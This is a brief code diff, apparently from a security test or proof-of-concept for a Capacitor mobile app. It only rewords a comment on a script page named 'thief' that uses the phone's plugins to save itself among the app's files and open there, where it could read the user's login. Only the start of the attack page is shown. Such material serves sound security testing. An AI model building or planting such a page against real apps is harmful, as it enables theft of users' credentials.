@@ -20,7 +20,8 @@ const call = {
 }
 const kept = (folder: string) => `${packageOrigin}/_capacitor_file_${folder}/thief.html`
 /**
- * Page that tries to save a page among the app's files with the phone's plugins, and to open it there, where it could read the login.
+ * Page that tries to save `page` among the app's files, with the phone's plugins, and then to open the saved page. Opened there,
+ * `page` could read the login.
  */
 const thief = `<h1></h1><script>
   const call = ${JSON.stringify(call).replace(/<\//g, '<\\/')}
